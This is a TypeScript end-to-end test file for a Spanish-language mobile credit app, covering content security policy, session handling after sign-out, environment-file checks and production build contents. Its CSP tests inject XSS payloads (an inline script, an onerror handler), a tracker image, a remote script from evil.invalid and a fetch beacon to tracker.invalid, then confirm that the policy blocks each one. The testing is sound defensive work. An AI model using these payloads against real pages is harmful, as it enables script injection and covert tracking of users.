import { mkdtemp, readdir, readFile, rm } from 'node:fs/promises';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import type { Page } from 'playwright-core';
import { build } from 'vite';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { newPhonePage, openAppLogin, sharedAppSession, signIn } from './support/app';

const session = sharedAppSession();

interface Violation {
  directive: string;
  blocked: string;
}

/** A page that records every policy violation of every document it loads. */
async function watchedPage(): Promise<Page> {
  const page = await newPhonePage(session.browser, session.app.baseUrl);
  await page.addInitScript(() => {
    const seen: Array<{ directive: string; blocked: string }> = [];
    (window as unknown as { __violations: typeof seen }).__violations = seen;
    document.addEventListener('securitypolicyviolation', (event) =>
      seen.push({ directive: event.effectiveDirective, blocked: event.blockedURI }),
    );
  });
  return page;
}

const violations = (page: Page) =>
  page.evaluate(() => (window as unknown as { __violations: Violation[] }).__violations);

const topPage = (page: Page) => page.locator('[data-route]:not([hidden])');

const API_PATH = /^\/(usuarios|folios|credito|passwords|catalogos|terminos|__dev)\b/;

const TRACKER = 'https://tracker.invalid/pixel.gif';
// What a compromised or careless legal-text editor could put in the terms.
const HOSTILE_TERMS = [
  '<h2>Términos de prueba</h2>',
  `<p>Texto legal.<img src="${TRACKER}" alt="rastreador"></p>`,
  '<p><img src="./assets/images/logoprincipal.png" alt="logo propio"></p>',
  '<script>window.__pwned = "legal"</script>',
  '<img src="data:," onerror="window.__pwned = \'handler\'">',
].join('');

async function openSettingsEntry(page: Page, name: string) {
  await page.getByRole('button', { name: 'Configuración' }).click();
  await topPage(page).getByRole('list').getByRole('button', { name }).click();
}

describe('content security policy', () => {
  it('the app itself raises no violation on its main screens', async () => {
    const page = await watchedPage();
    await signIn(page, 'tienda01', 'Zumara.2468');
    await page.getByText('Crédito disponible', { exact: false }).first().waitFor();
    await page.getByRole('button', { name: 'Mis Folios' }).click();
    await openSettingsEntry(page, '¿Donde Pagar?');
    await topPage(page).getByRole('img').first().waitFor();
    await page.goBack();
    await openSettingsEntry(page, 'Aviso de privacidad');
    await topPage(page).getByRole('heading').first().waitFor();

    const policies = await page
      .locator('meta[http-equiv="Content-Security-Policy"]')
      .evaluateAll((metas) => metas.map((meta) => (meta as HTMLMetaElement).content));
    const host = new URL(session.app.baseUrl).host;
    expect(policies).toEqual([
      expect.stringContaining("script-src 'self'"),
      `connect-src 'self' https://${host} https://${host}; img-src 'self' data: blob: https://${host}`,
    ]);
    expect(await violations(page)).toEqual([]);
    await page.context().close();
  });

  it('a remote image, an inline script and a connection to another host are blocked', async () => {
    const page = await watchedPage();
    // Chromium reports a blocked load as a request that failed before it left the browser.
    const reached: string[] = [];
    page.on('requestfinished', (request) => reached.push(request.url()));
    const refused: Array<[string, string | undefined]> = [];
    page.on('requestfailed', (request) => refused.push([request.url(), request.failure()?.errorText]));
    await page.route('**/terminos/obtener', (route) =>
      route.fulfill({
        contentType: 'application/json; charset=utf-8',
        body: JSON.stringify({ terminos: HOSTILE_TERMS, privacidad: HOSTILE_TERMS }),
      }),
    );
    await signIn(page, 'tienda01', 'Zumara.2468');
    await openSettingsEntry(page, 'Terminos y condiciones');
    await topPage(page).getByText('Términos de prueba').waitFor();

    await expect.poll(() => violations(page)).toContainEqual({ directive: 'img-src', blocked: TRACKER });
    expect(reached.filter((url) => url.includes('tracker.invalid'))).toEqual([]);
    expect(refused).toContainEqual([TRACKER, 'csp']);
    // The app's own picture in the same text still shows.
    await expect
      .poll(() =>
        topPage(page)
          .getByAltText('logo propio')
          .evaluate((img) => (img as HTMLImageElement).naturalWidth),
      )
      .toBeGreaterThan(0);

    // Beyond the sanitiser: a script or handler that reached the page anyway does not run.
    const outcome = await page.evaluate(async () => {
      const inline = document.createElement('script');
      inline.textContent = 'window.__pwned = "inline"';
      document.body.append(inline);
      const remote = document.createElement('script');
      remote.src = 'https://evil.invalid/x.js';
      document.body.append(remote);
      const holder = document.createElement('div');
      holder.innerHTML = '<img src="data:," onerror="window.__pwned = \'attribute\'">';
      document.body.append(holder);
      const beacon = await fetch('https://tracker.invalid/beacon').then(
        () => 'sent',
        () => 'refused',
      );
      await new Promise((resolve) => setTimeout(resolve, 200));
      return { pwned: (window as unknown as { __pwned?: string }).__pwned ?? null, beacon };
    });
    expect(outcome).toEqual({ pwned: null, beacon: 'refused' });
    const directives = (await violations(page)).map((violation) => violation.directive);
    expect(directives).toEqual(expect.arrayContaining(['script-src-elem', 'script-src-attr', 'connect-src']));
    await page.context().close();
  });
});

describe('signing out', () => {
  it('no later request carries the old session, neither in this tab nor in another one open beside it', async () => {
    const page = await newPhonePage(session.browser, session.app.baseUrl);
    const tokens: Array<[string, string | undefined]> = [];
    const watch = (on: Page) =>
      on.on('request', (request) => {
        const path = new URL(request.url()).pathname;
        if (API_PATH.test(path)) tokens.push([path, request.headers().accesstoken]);
      });
    watch(page);
    await signIn(page, 'tienda01', 'Zumara.2468');
    await page.getByText('Crédito disponible', { exact: false }).first().waitFor();
    // A second tab of the same browser shares the stored session.
    const otherTab = await page.context().newPage();
    watch(otherTab);
    await otherTab.goto('/');
    await otherTab.getByText('Crédito disponible', { exact: false }).first().waitFor();
    expect(tokens.filter(([, token]) => token !== undefined).length).toBeGreaterThan(0);

    await openSettingsEntry(page, 'Cerrar sesión');
    await page.getByRole('button', { name: 'Reestablecer contraseña' }).click();
    tokens.length = 0;
    await topPage(page).getByLabel('No. Teléfono', { exact: true }).fill('5512345602');
    await topPage(page).getByRole('button', { name: 'Continuar' }).click();
    await page.locator('[data-route="/confirm-code-unlogged"]:not([hidden])').waitFor();
    await otherTab.getByRole('button', { name: 'Mis Folios' }).click();
    await expect.poll(() => tokens.some(([path]) => path.startsWith('/folios'))).toBe(true);

    expect(tokens.map(([path]) => path)).toEqual(
      expect.arrayContaining(['/usuarios/getUsuarioByCellphone/5512345602', '/folios/obtener']),
    );
    expect(tokens.filter(([, token]) => token !== undefined)).toEqual([]);
    await page.context().close();
  });
});

/** Serves the app's environment file with `edit` applied, and records the paths the page asks for. */
async function pageWithEnvironment(edit: (text: string) => string) {
  const page = await newPhonePage(session.browser, session.app.baseUrl);
  const paths: string[] = [];
  page.on('request', (request) => paths.push(new URL(request.url()).pathname));
  const logged: string[] = [];
  page.on('console', (message) => logged.push(message.text()));
  await page.route('**/.env', async (route) => {
    const served = await route.fetch();
    await route.fulfill({ response: served, body: edit(await served.text()) });
  });
  return { page, paths, logged };
}

describe('the environment file', () => {
  it('without a required key the app says so in Spanish and asks the backend nothing', async () => {
    const { page, paths } = await pageWithEnvironment((text) => text.replace(/^AUTH_VALUE=.*$/m, ''));
    await page.goto('/');
    await page
      .getByRole('alert')
      .getByText('Falta la clave AUTH_VALUE en el archivo de configuración (.env).')
      .waitFor();
    await page.waitForTimeout(500);
    expect(paths.filter((path) => API_PATH.test(path))).toEqual([]);
    await page.context().close();
  });

  it('without Firebase keys or DEV_SERVICES, push is off: no development endpoint is called, the log says so once', async () => {
    const { page, paths, logged } = await pageWithEnvironment((text) => text.replace(/^DEV_SERVICES=.*$/m, ''));
    await signIn(page, 'tienda01', 'Zumara.2468');
    await page.getByText('Crédito disponible', { exact: false }).first().waitFor();
    await page.waitForTimeout(500);
    expect(paths.filter((path) => path.startsWith('/__dev'))).toEqual([]);
    expect(logged.filter((line) => line.includes('Notificaciones push desactivadas'))).toHaveLength(1);
    await page.context().close();
  });
});

describe('the automation handle', () => {
  let productionDir: string;

  beforeAll(async () => {
    productionDir = await mkdtemp(join(tmpdir(), 'norvale-production-'));
    await build({ mode: 'production', logLevel: 'silent', build: { outDir: productionDir, emptyOutDir: true } });
  });

  afterAll(() => rm(productionDir, { recursive: true, force: true }));

  it('is on window in the test build and in no file of the production build', async () => {
    const page = await newPhonePage(session.browser, session.app.baseUrl);
    await openAppLogin(page);
    expect(await page.evaluate(() => typeof (window as { __norvaleNavigator?: unknown }).__norvaleNavigator)).toBe(
      'object',
    );
    await page.context().close();

    const files = await readdir(productionDir, { recursive: true, withFileTypes: true });
    const scripts = files.filter((file) => file.isFile() && /\.(m?js|html)$/.test(file.name));
    expect(scripts.length).toBeGreaterThan(3);
    for (const file of scripts) {
      const text = await readFile(join(file.parentPath, file.name), 'utf8');
      expect(text.includes('__norvaleNavigator'), file.name).toBe(false);
    }
    const index = await readFile(join(productionDir, 'index.html'), 'utf8');
    // Besides the app's files, only the page's own start script, by its hash.
    expect(index).toMatch(
      /<meta http-equiv="Content-Security-Policy" content="script-src (&#39;|')self(&#39;|') (&#39;|')sha256-[\w+/=]+(&#39;|');/,
    );
  });
});
